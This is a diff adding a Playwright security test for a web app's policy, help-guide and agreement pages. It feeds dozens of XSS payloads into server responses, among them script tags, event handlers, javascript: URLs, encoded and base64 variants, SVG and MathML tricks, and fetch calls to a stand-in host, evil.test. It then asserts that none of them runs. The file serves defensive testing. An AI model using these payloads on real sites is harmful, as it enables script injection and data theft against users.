@@ -1,0 +1,194 @@
+import type { FrameLocator, Page } from '@playwright/test';
+import { armFaults, expect, openHost, openRoute, resetServer, shownPage, test } from './support';
+
+// Server text and HTML as an attacker would write it. A payload that ran would set a flag,
+// open a dialog or call a foreign host; none may.
+
+const EVIL = 'http://evil.test';
+const RUN = `top.__xss=1;parent.__xss=1;window.__xss=1;fetch('${EVIL}/ran')`;
+const RUN_ATTR = RUN.replace(/'/g, '&#39;');
+
+const PAYLOADS: string[] = [
+  `<script>${RUN}</script>`,
+  `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
+  `<script type="module">${RUN}</script>`,
+  `<img src=x onerror="${RUN_ATTR}">`,
+  `<img src="x" onerror=${RUN.replace(/[ ']/g, '')}>`,
+  `<IMG SRC="javascript:${RUN_ATTR}">`,
+  `<img src=x:alert(1) onerror=eval(atob('${Buffer.from(RUN).toString('base64')}'))>`,
+  `<svg onload="${RUN_ATTR}">`,
+  `<svg><script>${RUN}</script></svg>`,
+  `<svg><animate onbegin="${RUN_ATTR}" attributeName=x dur=1s>`,
+  `<svg><a xlink:href="javascript:${RUN_ATTR}"><text x=20 y=20>tap</text></a></svg>`,
+  `<svg><foreignObject><iframe srcdoc="<script>${RUN_ATTR}</script>"></iframe></foreignObject></svg>`,
+  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN_ATTR}">`,
+  `<math href="javascript:${RUN_ATTR}">tap</math>`,
+  `<math><maction actiontype="statusline#" xlink:href="javascript:${RUN_ATTR}">tap</maction></math>`,
+  `<a href="javascript:${RUN_ATTR}">tap</a>`,
+  `<a href="JaVaScRiPt:${RUN_ATTR}">tap</a>`,
+  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN_ATTR}">tap</a>`,
+  `<a href="jav&#x09;ascript:${RUN_ATTR}">tap</a>`,
+  `<a href="data:text/html;base64,${Buffer.from(`<script>${RUN}</script>`).toString('base64')}">tap</a>`,
+  `<a href="vbscript:msgbox(1)">tap</a>`,
+  `<iframe src="javascript:${RUN_ATTR}"></iframe>`,
+  `<iframe srcdoc="&lt;script&gt;${RUN_ATTR}&lt;/script&gt;"></iframe>`,
+  `<iframe src="${EVIL}/frame"></iframe>`,
+  `<object data="${EVIL}/object"></object>`,
+  `<embed src="${EVIL}/embed">`,
+  `<body onload="${RUN_ATTR}">`,
+  `<div onmouseover="${RUN_ATTR}" onclick="${RUN_ATTR}" style="width:100px;height:40px">tap</div>`,
+  `<input autofocus onfocus="${RUN_ATTR}">`,
+  `<details open ontoggle="${RUN_ATTR}"><summary>x</summary></details>`,
+  `<video><source onerror="${RUN_ATTR}"></video>`,
+  `<audio src=x onerror="${RUN_ATTR}"></audio>`,
+  `<marquee onstart="${RUN_ATTR}">x</marquee>`,
+  `<form action="javascript:${RUN_ATTR}"><button>send</button></form>`,
+  `<button formaction="javascript:${RUN_ATTR}">send</button>`,
+  `<meta http-equiv="refresh" content="0;url=javascript:${RUN_ATTR}">`,
+  `<base href="${EVIL}/">`,
+  `<link rel=stylesheet href="${EVIL}/css">`,
+  `<style>@import '${EVIL}/import.css';</style>`,
+  `<style>body{background:url(${EVIL}/bg)}</style>`,
+  `<div style="background-image:url(${EVIL}/style-bg)">styled</div>`,
+  `<div style="width:expression(alert(1))">old IE</div>`,
+  `<table background="javascript:${RUN_ATTR}"><tr><td>x</td></tr></table>`,
+  `<img src="x" srcset="${EVIL}/a.png 1x">`,
+  `<div style="background:image-set('${EVIL}/set.png' 1x)">set</div>`,
+  `<noscript><p title="</noscript><img src=x onerror=${RUN.replace(/[ ']/g, '')}>">`,
+  `<xmp><p title="</xmp><img src=x onerror=${RUN.replace(/[ ']/g, '')}>">`,
+  `<template><script>${RUN}</script></template>`,
+  `<!--<img src=x onerror=${RUN.replace(/[ ']/g, '')}>-->`,
+  `<![CDATA[<script>${RUN}</script>]]>`,
+  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
+  `"><script>${RUN}</script>`,
+  `'><img src=x onerror=${RUN.replace(/[ ']/g, '')}>`,
+  `<p <img src=x onerror=${RUN.replace(/[ ']/g, '')}>>broken</p>`,
+  `<img src=x onerror\u0000="${RUN_ATTR}">`,
+  `&lt;script&gt;${RUN}&lt;/script&gt;`,
+  `\u003cscript\u003e${RUN}\u003c/script\u003e`,
+  `<div id="__xss" name="__xss">clobber</div><form id="__xss"></form>`,
+];
+
+type Watch = { foreign: string[]; dialogs: string[]; errors: string[] };
+
+function watch(page: Page): Watch {
+  const w: Watch = { foreign: [], dialogs: [], errors: [] };
+  page.on('request', (r) => {
+    const host = new URL(r.url()).hostname;
+    if (host !== '127.0.0.1' && !r.url().startsWith('data:')) w.foreign.push(r.url());
+  });
+  page.on('dialog', (d) => {
+    w.dialogs.push(d.message());
+    void d.dismiss();
+  });
+  page.on('pageerror', (e) => w.errors.push(e.message));
+  return w;
+}
+
+/** Whether a payload set its flag anywhere: the host page, the module, any frame. */
+async function flagged(page: Page): Promise<boolean> {
+  for (const frame of page.frames()) {
+    const set = await frame
+      .evaluate(() => (window as unknown as { __xss?: unknown }).__xss === 1)
+      .catch(() => false);
+    if (set) return true;
+  }
+  return false;
+}
+
+/** Taps every link and element a person could tap, as a curious user would. */
+async function tapEverything(frame: FrameLocator, scope: string): Promise<void> {
+  const targets = frame.locator(
+    `${scope} a, ${scope} [onclick], ${scope} svg a, ${scope} math, ${scope} button`,
+  );
+  const n = await targets.count();
+  for (let i = 0; i < n; i++)
+    await targets
+      .nth(i)
+      .click({ timeout: 2000, force: true })
+      .catch(() => {});
+}
+
+const policy = (id: number, text: string, html: string) => ({
+  id,
+  title: text,
+  imgUrl: '',
+  content: html,
+  updateTime: '2024-03-01',
+  publisher: text,
+});
+
+test.use({ viewport: { width: 1200, height: 900 }, hasTouch: true });
+
+test.beforeEach(async () => {
+  await resetServer();
+});
+
+test(`${PAYLOADS.length} payloads in a policy article, its title and publisher run nothing`, async ({
+  page,
+}) => {
+  const w = watch(page);
+  const frame = await openHost(page, { route: 'policy_list_page', encrypt: false });
+  await expect(shownPage(frame).locator('.care-policy-item').first()).toBeVisible();
+  await armFaults({
+    path: '/api/system/public/policyConsultation/detail',
+    code: 0,
+    data: policy(7, PAYLOADS.join(' '), PAYLOADS.join('\n<hr>\n')),
+  });
+  await shownPage(frame).locator('.care-policy-item').first().tap();
+  const article = frame.locator('.page-stack__page[aria-hidden="false"][data-route="policy_detail_page"]');
+  await expect(article.locator('.care-policy-article')).toBeVisible();
+  // The title is drawn as text, payload and all.
+  await expect(article.getByText(PAYLOADS.join(' ')).first()).toBeAttached();
+  await tapEverything(frame, '.care-html-view');
+  expect(await flagged(page)).toBe(false);
+  expect(w).toEqual({ foreign: [], dialogs: [], errors: [] });
+});
+
+test('payloads as policy titles in the list and as answers of the help guide run nothing', async ({
+  page,
+}) => {
+  const w = watch(page);
+  await armFaults(
+    {
+      path: '/api/system/public/policyConsultation/query',
+      code: 0,
+      data: { totalNum: PAYLOADS.length, items: PAYLOADS.map((p, i) => policy(i + 1, p, '')) },
+    },
+    {
+      path: '/api/system/public/help/getQuestion',
+      code: 0,
+      data: {
+        currentPage: 1,
+        pageSize: 100,
+        totalNum: PAYLOADS.length,
+        totalPage: 1,
+        lastPageFlag: 1,
+        items: PAYLOADS.map((p) => ({ question: p, answer: p })),
+      },
+    },
+  );
+  const frame = await openHost(page, { route: 'policy_list_page', encrypt: false });
+  await expect(shownPage(frame).locator('.care-policy-item').first()).toBeVisible();
+  await openRoute(page, 'assess_guide_page', { type: 1 });
+  await expect(shownPage(frame).locator('.care-faq-item').first()).toBeVisible();
+  await tapEverything(frame, '.care-faq-item');
+  expect(await flagged(page)).toBe(false);
+  expect(w).toEqual({ foreign: [], dialogs: [], errors: [] });
+});
+
+test('an agreement page full of payloads, shown by the host, runs nothing', async ({ page }) => {
+  const w = watch(page);
+  const frame = await openHost(page, { route: 'register', encrypt: false });
+  await armFaults({
+    path: '/static/service.html',
+    body: `<!doctype html><html><body><h1>用户服务协议</h1>${PAYLOADS.join('\n')}</body></html>`,
+    contentType: 'text/html; charset=utf-8',
+  });
+  await shownPage(frame).getByRole('button', { name: '《用户服务协议》' }).tap();
+  const agreement = page.locator('[data-host-page="web_page"] iframe');
+  await expect(agreement.contentFrame().getByRole('heading', { name: '用户服务协议' })).toBeVisible();
+  expect(await flagged(page)).toBe(false);
+  expect(w.dialogs).toEqual([]);
+  expect(w.errors).toEqual([]);
+});
